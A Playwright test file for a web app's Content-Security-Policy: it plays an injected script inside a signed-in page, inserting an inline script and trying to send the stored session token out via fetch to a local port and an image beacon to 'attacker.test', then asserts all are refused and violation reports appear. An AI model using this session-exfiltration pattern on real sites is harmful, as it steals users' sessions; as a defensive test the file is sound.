/*
 * Acts as a foreign script inside the signed-in page and checks that the Content-Security-Policy
 * stops it. It tries an inline script, a fetch and an image request, the last two carrying the
 * stored session, and then looks for the matching violation reports.
 */
import { demoAccounts } from '../../devserver/seed/accounts';
import { expect, test } from '../fixtures';
import { STORED_SESSION_KEY } from '../pages/app';
import { homePage } from '../pages/home';

const { leitora } = demoAccounts;

test.describe("the page's Content-Security-Policy", () => {
  test('a script that got into the page can neither run inline nor send the session away', async ({
    page,
    policyViolations,
  }) => {
    await homePage(page).openSignedIn(leitora);
    // The session is written some time after the home screen shows; without this wait the script
    // could read an empty one.
    await expect
      .poll(() => page.evaluate((key) => localStorage.getItem(key), STORED_SESSION_KEY))
      .not.toBeNull();

    // This function runs inside the page and cannot see the test's variables, so the key is passed
    // in as an argument.
    const outcome = await page.evaluate(async (key) => {
      const session = localStorage.getItem(key) ?? '';
      const script = document.createElement('script');
      script.textContent = 'window.__injectedRan = true;';
      document.head.appendChild(script);
      // In "no-cors" mode an unreadable answer still counts as sent, so a CORS refusal cannot pass
      // for one by the policy.
      const sent = await fetch(`http://127.0.0.1:9/?s=${encodeURIComponent(session)}`, {
        mode: 'no-cors',
      }).then(
        () => 'sent',
        () => 'refused',
      );
      const image = await new Promise((resolve) => {
        const picture = new Image();
        picture.onload = () => resolve('sent');
        picture.onerror = () => resolve('refused');
        picture.src = `http://attacker.test/pixel.gif?s=${encodeURIComponent(session)}`;
      });
      return {
        ran: (window as { __injectedRan?: boolean }).__injectedRan === true,
        sent,
        image,
      };
    }, STORED_SESSION_KEY);

    expect(outcome).toEqual({ ran: false, sent: 'refused', image: 'refused' });
    // A refused request alone does not show who refused it, so the reports are checked too. They
    // arrive later, hence the poll; the third word of each names the directive.
    await expect
      .poll(() =>
        policyViolations
          .filter((text) => text.startsWith('CSP violation'))
          .map((text) => text.split(' ')[2]),
      )
      .toEqual(expect.arrayContaining(['script-src-elem', 'connect-src', 'img-src']));
    // Refused on purpose here; every other flow runs with none.
    policyViolations.length = 0;
  });
});
